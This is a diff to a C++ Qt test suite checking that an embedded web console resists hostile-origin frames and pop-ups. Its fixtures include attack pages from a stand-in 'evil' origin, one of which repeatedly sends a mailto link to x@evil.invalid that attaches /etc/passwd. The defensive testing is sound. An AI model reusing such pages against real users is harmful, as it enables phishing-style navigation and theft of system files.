@@ -16,6 +16,7 @@
 #include "realinput.h"
 #include "twooriginserver.h"
 #include "webconsolefixture.h"
+#include "webwindows.h"
 
 #include <QClipboard>
 #include <QDir>
@@ -28,6 +29,7 @@
 
 using WebConsoleTest::run;
 using WebConsoleTest::waitFor;
+using WebConsoleTest::webWindows;
 
 namespace {
 
@@ -37,16 +39,6 @@ QString standInPdfBase64()
 {
     QFile file(qEnvironmentVariable("HALVARD_SOURCE_DIR") + QStringLiteral("/tools/devbackend/site/document.pdf"));
     return file.open(QIODevice::ReadOnly) ? QString::fromLatin1(file.readAll().toBase64()) : QString();
-}
-
-QList<WebWindow*> webWindows(const WebWindowRegistry& registry)
-{
-    QList<WebWindow*> windows;
-    for (QWidget* widget : registry.windows()) {
-        if (auto* window = qobject_cast<WebWindow*>(widget))
-            windows.append(window);
-    }
-    return windows;
 }
 
 } // namespace
@@ -105,6 +97,14 @@ class TestHostileOrigin : public QObject
             30000);
     }
 
+    // The whole page is a frame of the address, reporting its load to the top document.
+    static QString fullPageFrame(const QString& address)
+    {
+        return QStringLiteral("<body style=\"margin:0\"><iframe onload=\"window.frameLoaded = true\" src=\"%1\""
+                              " style=\"border:0;position:fixed;left:0;top:0;width:100%;height:100%\"></iframe></body>")
+            .arg(address);
+    }
+
     // The first pop-up window whose page shows the title, once it does.
     WebWindow* waitForWindowTitled(const QString& title)
     {
@@ -153,9 +153,11 @@ private slots:
             << "%EVIL%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "released" << QString();
         QTest::newRow("foreign pop-up, site target")
             << "%EVIL%/popup" << attack.arg(QStringLiteral("%SITE%/pwned")) << "released" << QString();
-        // The window loads its address itself: the site's own pop-up has no opener either.
+        // The site's own pop-up is the engine's window with its opener; the console's window still
+        // keeps to the site.
         QTest::newRow("site pop-up, foreign target")
-            << "%SITE%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "released" << QString();
+            << "%SITE%/popup" << attack.arg(QStringLiteral("%EVIL%/pwned")) << "held"
+            << "refusing to leave the console for another site";
     }
 
     void popUpCannotMoveTheConsole()
@@ -178,6 +180,248 @@ private slots:
         QCOMPARE(m_view->url(), m_server.site(kConsolePath));
         QCOMPARE(m_view->title(), QStringLiteral("console"));
         QCOMPARE(m_server.requestsFor(QStringLiteral("/pwned")), pwnedBefore);
+    }
+
+    // The site's pop-out, opened the way the site's page opens it, is the engine's window: the site
+    // keeps its handle and drives it. A frame of another origin gets a window of the console's own
+    // or none.
+    void windowsAndTheirOpeners_data()
+    {
+        QTest::addColumn<bool>("fromFrame");
+        QTest::addColumn<bool>("click");
+        QTest::addColumn<QString>("opener"); // what the window's document says of its opener; empty: no window
+
+        QTest::newRow("the site, click") << false << true << "held";
+        QTest::newRow("the site, no click") << false << false << "held";
+        QTest::newRow("the site's frame, click") << true << true << "held";
+        QTest::newRow("a foreign frame, click") << true << true << "released";
+        QTest::newRow("a foreign frame, no click") << true << false << "";
+    }
+
+    void windowsAndTheirOpeners()
+    {
+        QFETCH(bool, fromFrame);
+        QFETCH(bool, click);
+        QFETCH(QString, opener);
+        RealInput input;
+        if (click && !input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        const bool siteFrame = QString::fromLatin1(QTest::currentDataTag()).contains(QLatin1String("site's frame"));
+        const QString open = QStringLiteral("window.w = window.open('%SITE%/popup-container.html#session/pop-1',"
+                                            " '_blank', 'popup,width=640,height=480');");
+        const QString script = click ? QStringLiteral("document.addEventListener('mousedown', function () {"
+                                                      " new Image().src = '/pressed'; %1 });")
+                                           .arg(open)
+                                     : open + QStringLiteral(" new Image().src = '/opened?null=' + (window.w === null);");
+        const QString body
+            = QStringLiteral("<body style=\"margin:0;height:100vh\"><script>%1</script></body>").arg(script);
+        m_server.setPage(QStringLiteral("/opener"), body);
+        m_server.setPage(QStringLiteral("/popup-container.html"),
+            QStringLiteral("<script>document.title = window.opener !== null ? 'held' : 'released';</script>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title>")
+                + (fromFrame ? fullPageFrame(siteFrame ? QStringLiteral("%SITE%/opener") : QStringLiteral("%EVIL%/opener"))
+                             : body));
+        makeView();
+        TestSupport::LogCapture log;
+        const int openedBefore = m_server.requestsFor(QStringLiteral("/opened"));
+        QVERIFY(load(m_server.site(kConsolePath)));
+        if (fromFrame)
+            QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        if (click) {
+            m_view->activateWindow();
+            QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+            QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        }
+        if (opener.isEmpty()) {
+            // Refused before the engine made a window: the frame holds nothing.
+            QTRY_VERIFY_WITH_TIMEOUT(m_server.requestsFor(QStringLiteral("/opened")) > openedBefore, 30000);
+            QCOMPARE(m_server.lastQuery(QStringLiteral("/opened")).queryItemValue(QStringLiteral("null")),
+                QStringLiteral("true"));
+            QVERIFY(webWindows(*m_registry).isEmpty());
+            return;
+        }
+        WebWindow* window = waitForWindowTitled(opener);
+        QVERIFY(window);
+        QCOMPARE(webWindows(*m_registry).size(), 1);
+        QTRY_COMPARE_WITH_TIMEOUT(window->popOutSessionId(), std::optional<QString>(QStringLiteral("pop-1")), 30000);
+        if (opener != QLatin1String("held") || fromFrame)
+            return;
+        // What the site's page had closed under it two seconds later.
+        QTest::qWait(2000);
+        QCOMPARE(run(m_view->page(), QStringLiteral("window.w.closed")), QVariant(false));
+        QCOMPARE(run(m_view->page(), QStringLiteral("window.w.document.title")), QVariant(QStringLiteral("held")));
+        QCOMPARE(webWindows(*m_registry).size(), 1);
+    }
+
+    // A second window.open() of the same name is the same window, as in a browser.
+    void theSitesNamedWindowIsReused()
+    {
+        m_server.setPage(QStringLiteral("/popup-container.html"), QStringLiteral("<title>pop-out</title>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><script>function openPopOut() {"
+                           " return window.open(location.origin + '/popup-container.html#session/pop-1', 'pop-1',"
+                           " 'popup,width=640,height=480'); } window.first = openPopOut();</script>"));
+        makeView();
+        QVERIFY(load(m_server.site(kConsolePath)));
+        WebWindow* window = waitForWindowTitled(QStringLiteral("pop-out"));
+        QVERIFY(window);
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.first.document.title"), QStringLiteral("pop-out")));
+        QCOMPARE(run(m_view->page(), QStringLiteral("window.second = openPopOut(); window.second === window.first")),
+            QVariant(true));
+        QCOMPARE(webWindows(*m_registry).size(), 1);
+        QTRY_COMPARE_WITH_TIMEOUT(window->popOutSessionId(), std::optional<QString>(QStringLiteral("pop-1")), 30000);
+    }
+
+    // The engine counts a window as the user's for seconds after a click, the console's action
+    // lasts less: a site's window opened in between is still the site's.
+    void theSitesWindowLateAfterAClick_data()
+    {
+        QTest::addColumn<int>("delayMs");
+        for (const int delay : {1000, 3500, 4500, 6000})
+            QTest::newRow(qPrintable(QStringLiteral("%1 ms").arg(delay))) << delay;
+    }
+
+    void theSitesWindowLateAfterAClick()
+    {
+        QFETCH(int, delayMs);
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        m_server.setPage(QStringLiteral("/child"), QStringLiteral("<title>child</title>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><body style=\"margin:0;height:100vh\"><script>"
+                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed';"
+                           " setTimeout(function () { window.w = window.open('/child'); }, %1); });</script></body>")
+                .arg(delayMs));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+        QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        QVERIFY(waitForWindowTitled(QStringLiteral("child")));
+        QCOMPARE(webWindows(*m_registry).size(), 1);
+        QVERIFY(!log.contains(QStringLiteral("refusing a window")));
+    }
+
+    // The addresses the site's page opens, in the shapes the browser and Qt write differently.
+    void theSitesAddressShapes_data()
+    {
+        QTest::addColumn<QString>("address");
+        QTest::newRow("plain") << "/child";
+        QTest::newRow("encoded letters") << "/%7Efoo?u=%41%42";
+        QTest::newRow("pipe, braces, backslash") << "/a|{}\\\\b";
+        QTest::newRow("blank and quote in the query") << "/child?q=a b&r=it\\'s";
+        QTest::newRow("non-ASCII") << "/ch\u00efld?q=\u00e9";
+        QTest::newRow("fragment") << "/child#frag/x";
+        QTest::newRow("upper-case host") << "%SITE_UPPER%/child";
+    }
+
+    void theSitesAddressShapes()
+    {
+        QFETCH(QString, address);
+        address.replace(QStringLiteral("%SITE_UPPER%"), m_server.site(QString()).toString().toUpper());
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><script>window.w = window.open('%1');</script>").arg(address));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QTRY_COMPARE_WITH_TIMEOUT(webWindows(*m_registry).size(), 1, 30000);
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("!!window.w && !window.w.closed"), true));
+        QVERIFY(!log.contains(QStringLiteral("refusing a window")));
+    }
+
+    // The site opens an address with the user's click; a frame of another origin then opens the
+    // same address again and again: the site's note went with the site's window.
+    void aForeignFrameAfterTheSitesWindow()
+    {
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        m_server.setPage(QStringLiteral("/child"), QStringLiteral("<title>child</title>"));
+        m_server.setPage(QStringLiteral("/late-frame"),
+            QStringLiteral("<script>window.addEventListener('message', function () {"
+                           " var held = 0; for (var i = 0; i < 5; ++i) if (window.open('%SITE%/child')) ++held;"
+                           " new Image().src = '/opened?held=' + held; });</script>"));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><body style=\"margin:0;height:100vh\">"
+                           "<iframe id=\"f\" src=\"%EVIL%/late-frame\" onload=\"window.frameLoaded = true\"></iframe>"
+                           "<script>document.addEventListener('mousedown', function () {"
+                           " new Image().src = '/pressed'; window.w = window.open('/child');"
+                           " setTimeout(function () { document.getElementById('f').contentWindow.postMessage('go', '*'); },"
+                           " 200); });</script></body>"));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+        const int openedBefore = m_server.requestsFor(QStringLiteral("/opened"));
+        QVERIFY(realClickUntil(input, QPoint(400, 400), QStringLiteral("/pressed")));
+        QTRY_VERIFY_WITH_TIMEOUT(m_server.requestsFor(QStringLiteral("/opened")) > openedBefore, 30000);
+        QCOMPARE(m_server.lastQuery(QStringLiteral("/opened")).queryItemValue(QStringLiteral("held")),
+            QStringLiteral("0"));
+        QCOMPARE(webWindows(*m_registry).size(), 1);
+    }
+
+    // One real click in a frame of another origin, which then opens a window: the site's pages and
+    // the maker's open in a window of the console, other sites' go to the browser, none keeps a
+    // link to the frame.
+    void clickedForeignFrameWindows_data()
+    {
+        QTest::addColumn<QString>("action");
+        QTest::addColumn<QString>("title");      // the console window's title; empty: no window
+        QTest::addColumn<QString>("handedOutAs"); // what the desktop's browser gets; empty: nothing
+        QTest::addColumn<QString>("outcome");     // a log line that says what became of it
+
+        QTest::newRow("its own site") << "window.open('/p.html')" << "" << ""
+                                      << "refusing to leave the console for another site";
+        QTest::newRow("its own site, form") << "form" << "" << ""
+                                            << "refusing to leave the console for another site";
+        QTest::newRow("another https site") << "window.open('https://example.invalid/p')" << "" << "https://example.invalid/p"
+                                            << "opening a clicked link of another site in the default browser";
+        QTest::newRow("the site") << "window.open('%SITE%/p.html')" << "p" << "" << "";
+        QTest::newRow("a maker's page") << "window.open('https://help.brand.invalid/a')" << "" << "" << "";
+    }
+
+    void clickedForeignFrameWindows()
+    {
+        QFETCH(QString, action);
+        QFETCH(QString, title);
+        QFETCH(QString, handedOutAs);
+        QFETCH(QString, outcome);
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http")});
+        m_server.setPage(QStringLiteral("/p.html"), QStringLiteral("<title>p</title><script>"
+                                                                   "document.title = window.opener ? 'held' : 'p';</script>"));
+        const QString body = action == QLatin1String("form")
+            ? QStringLiteral("<form method=\"post\" action=\"/p.html\" target=\"_blank\"><button style=\"display:block;"
+                             "width:100%;height:100vh\" onmousedown=\"new Image().src = '/pressed'\">go</button></form>")
+            : QStringLiteral("<body style=\"margin:0;height:100vh\"><script>document.addEventListener('mousedown',"
+                             " function () { new Image().src = '/pressed'; %1; });</script></body>")
+                  .arg(action);
+        m_server.setPage(QStringLiteral("/clicked-opener"), body);
+        m_server.setPage(kConsolePath, QStringLiteral("<title>console</title>") + fullPageFrame(QStringLiteral("%EVIL%/clicked-opener")));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+        QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        if (!title.isEmpty()) {
+            QVERIFY(waitForWindowTitled(title));
+        } else if (!outcome.isEmpty()) {
+            QTRY_VERIFY_WITH_TIMEOUT(log.contains(outcome), 30000);
+        } else {
+            QTRY_COMPARE_WITH_TIMEOUT(webWindows(*m_registry).size(), 1, 30000);
+        }
+        QCOMPARE(webWindows(*m_registry).size(), outcome.isEmpty() ? 1 : 0);
+        const QList<QUrl> expected = handedOutAs.isEmpty() ? QList<QUrl>{} : QList<QUrl>{QUrl(handedOutAs)};
+        QCOMPARE(handler.opened, expected);
     }
 
     void popUpsWithoutAUserAction_data()
@@ -212,12 +456,14 @@ private slots:
         QFETCH(QString, refusal);
         m_server.setPage(kConsolePath, QStringLiteral("<title>console</title>") + consoleHtml.arg(address));
         m_server.setPage(QStringLiteral("/opener-frame"),
-            QStringLiteral("<script>for (var i = 0; i < 5; ++i) window.open('%1', '_blank', '%2');</script>")
+            QStringLiteral("<script>var held = 0; for (var i = 0; i < 5; ++i) if (window.open('%1', '_blank', '%2'))"
+                           " ++held; new Image().src = '/opened?held=' + held;</script>")
                 .arg(address, features));
         m_server.setPage(QStringLiteral("/child"), QStringLiteral("<title>child</title>"));
         makeView();
         TestSupport::LogCapture log;
         const int childBefore = m_server.requestsFor(QStringLiteral("/child"));
+        const int openedBefore = m_server.requestsFor(QStringLiteral("/opened"));
 
         QVERIFY(load(m_server.site(kConsolePath)));
         if (refusal.isEmpty()) {
@@ -225,7 +471,14 @@ private slots:
             QVERIFY(waitForWindowTitled(QStringLiteral("child")));
             return;
         }
-        QTRY_COMPARE_WITH_TIMEOUT(WebConsoleTest::countLines(log, refusal), 5, 30000);
+        if (consoleHtml.contains(QLatin1String("iframe"))) {
+            // The frame's calls are refused before the engine makes a window for any of them.
+            QTRY_VERIFY_WITH_TIMEOUT(m_server.requestsFor(QStringLiteral("/opened")) > openedBefore, 30000);
+            QCOMPARE(m_server.lastQuery(QStringLiteral("/opened")).queryItemValue(QStringLiteral("held")),
+                QStringLiteral("0"));
+        } else {
+            QTRY_COMPARE_WITH_TIMEOUT(WebConsoleTest::countLines(log, refusal), 5, 30000);
+        }
         QVERIFY(webWindows(*m_registry).isEmpty());
         QCOMPARE(m_server.requestsFor(QStringLiteral("/child")), childBefore);
     }
@@ -362,20 +615,30 @@ private slots:
         QVERIFY(webWindows(*m_registry).isEmpty());
     }
 
-    // One real click in a frame of another origin that then sends itself to a mail address again
-    // and again: one hand-out at most.
+    void frameNavigatingToMailSpendsTheAction_data()
+    {
+        QTest::addColumn<bool>("heldKey");
+        QTest::newRow("a click") << false;
+        // The X server repeats a held key; the repeats are no actions of their own.
+        QTest::newRow("a key held") << true;
+    }
+
+    // One real click, or one key held down, in a frame of another origin that then sends itself to
+    // a mail address again and again: one hand-out at most.
     void frameNavigatingToMailSpendsTheAction()
     {
+        QFETCH(bool, heldKey);
         RealInput input;
         if (!input.isAvailable())
             QSKIP("no X server with the XTest extension");
         DesktopUrlHandler handler({QStringLiteral("mailto")});
         m_server.setPage(QStringLiteral("/mail-frame"),
             QStringLiteral("<body style=\"margin:0;height:100vh\"><script>"
-                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed';"
+                           "document.addEventListener('%1', function () { new Image().src = '/pressed';"
                            " for (var i = 0; i < 5; ++i) setTimeout(function () {"
                            "  location = 'mailto:x@evil.invalid?attach=/etc/passwd'; }, 400 * i); });"
-                           "</script></body>"));
+                           "</script></body>")
+                .arg(heldKey ? QStringLiteral("keydown") : QStringLiteral("mousedown")));
         m_server.setPage(kConsolePath,
             QStringLiteral("<title>console</title><body style=\"margin:0\">"
                            "<iframe onload=\"window.frameLoaded = true\" src=\"%EVIL%/mail-frame\""
@@ -387,7 +650,14 @@ private slots:
         m_view->activateWindow();
         QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
 
-        QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        if (heldKey) {
+            const int before = m_server.requestsFor(QStringLiteral("/pressed"));
+            run(m_view->page(), QStringLiteral("document.querySelector('iframe').contentWindow.focus(); true"));
+            input.holdKey("a", 2000);
+            QTRY_VERIFY_WITH_TIMEOUT(m_server.requestsFor(QStringLiteral("/pressed")) > before, 30000);
+        } else {
+            QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        }
         const auto decided = [&] {
             return WebConsoleTest::countLines(log, QStringLiteral("opening a clicked link of another site"))
                 + WebConsoleTest::countLines(log, QStringLiteral("refusing to leave the console for another site"));
@@ -396,6 +666,97 @@ private slots:
         QVERIFY(handler.opened.size() <= 1);
         for (const QUrl& url : std::as_const(handler.opened))
             QCOMPARE(url, QUrl(QStringLiteral("mailto:x@evil.invalid")));
+    }
+
+    // The site cancels the click of its link and acts on its own; a frame of another origin,
+    // clicked later, then sends the console's window to the link's address: no link was followed.
+    void aCancelledClickFollowsNoLink()
+    {
+        RealInput input;
+        if (!input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("https"), QStringLiteral("http")});
+        const QString article = QStringLiteral("https://example.invalid/article");
+        m_server.setPage(QStringLiteral("/later-frame"),
+            QStringLiteral("<body style=\"margin:0;height:100vh\"><script>"
+                           "document.addEventListener('mousedown', function () { new Image().src = '/pressed-frame';"
+                           " top.location = '%1'; });</script></body>")
+                .arg(article));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title><body style=\"margin:0\">"
+                           "<a href=\"%1\" onclick=\"event.preventDefault()\" onmousedown=\"new Image().src = '/pressed'\""
+                           " style=\"position:fixed;left:0;top:0;width:50%;height:100%\">article</a>"
+                           "<iframe onload=\"window.frameLoaded = true\" src=\"%EVIL%/later-frame\""
+                           " style=\"border:0;position:fixed;left:50%;top:0;width:50%;height:100%\"></iframe></body>")
+                .arg(article));
+        makeView();
+        TestSupport::LogCapture log;
+        QVERIFY(load(m_server.site(kConsolePath)));
+        QVERIFY(waitFor(m_view->page(), QStringLiteral("window.frameLoaded === true"), true));
+        m_view->activateWindow();
+        QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+        QVERIFY(realClickUntil(input, QPoint(200, 300), QStringLiteral("/pressed")));
+        QVERIFY(realClickUntil(input, QPoint(600, 300), QStringLiteral("/pressed-frame")));
+        QTRY_VERIFY_WITH_TIMEOUT(log.contains(QStringLiteral("refusing to leave the console for another site")), 30000);
+        QVERIFY(handler.opened.isEmpty());
+        QCOMPARE(m_view->url(), m_server.site(kConsolePath));
+    }
+
+    // What the window road hands to the desktop: only what the user asked for, only the schemes
+    // the desktop may get.
+    void windowAddressesForTheDesktop_data()
+    {
+        QTest::addColumn<bool>("fromFrame");
+        QTest::addColumn<bool>("click");
+        QTest::addColumn<QString>("address");
+        QTest::addColumn<int>("handedOut");
+        QTest::newRow("the site's clicked link, another program's scheme") << false << true << "otherprog:run" << 0;
+        QTest::newRow("the site's clicked link, mail") << false << true << "mailto:a@b.invalid" << 1;
+        QTest::newRow("a foreign frame's mail, no click") << true << false << "mailto:a@b.invalid" << 0;
+    }
+
+    void windowAddressesForTheDesktop()
+    {
+        QFETCH(bool, fromFrame);
+        QFETCH(bool, click);
+        QFETCH(QString, address);
+        QFETCH(int, handedOut);
+        RealInput input;
+        if (click && !input.isAvailable())
+            QSKIP("no X server with the XTest extension");
+        DesktopUrlHandler handler({QStringLiteral("mailto"), QStringLiteral("otherprog")});
+        const QString link = QStringLiteral("<body style=\"margin:0\"><a href=\"%1\" target=\"_blank\""
+                                            " onmousedown=\"new Image().src = '/pressed'\""
+                                            " style=\"display:block;width:100%;height:100vh\">go</a></body>")
+                                 .arg(address);
+        m_server.setPage(QStringLiteral("/mail-opener"),
+            QStringLiteral("<script>var held = 0; for (var i = 0; i < 5; ++i) if (window.open('%1')) ++held;"
+                           " new Image().src = '/opened?held=' + held;</script>")
+                .arg(address));
+        m_server.setPage(kConsolePath,
+            QStringLiteral("<title>console</title>")
+                + (fromFrame ? QStringLiteral("<iframe src=\"%EVIL%/mail-opener\"></iframe>") : link));
+        makeView();
+        TestSupport::LogCapture log;
+        const int openedBefore = m_server.requestsFor(QStringLiteral("/opened"));
+        QVERIFY(load(m_server.site(kConsolePath)));
+        if (click) {
+            m_view->activateWindow();
+            QVERIFY(QTest::qWaitForWindowActive(m_view.get()));
+            QVERIFY(realClickUntil(input, QPoint(200, 200), QStringLiteral("/pressed")));
+        } else {
+            QTRY_VERIFY_WITH_TIMEOUT(m_server.requestsFor(QStringLiteral("/opened")) > openedBefore, 30000);
+        }
+        if (handedOut > 0)
+            QTRY_COMPARE_WITH_TIMEOUT(int(handler.opened.size()), handedOut, 30000);
+        else if (fromFrame)
+            QCOMPARE(m_server.lastQuery(QStringLiteral("/opened")).queryItemValue(QStringLiteral("held")),
+                QStringLiteral("0"));
+        else
+            QTRY_COMPARE_WITH_TIMEOUT(
+                WebConsoleTest::countLines(log, QStringLiteral("refusing a window of scheme")), 1, 30000);
+        QCOMPARE(int(handler.opened.size()), handedOut);
+        QVERIFY(webWindows(*m_registry).isEmpty());
     }
 
     // A frame of another origin that the user clicked once keeps sending the console's window to
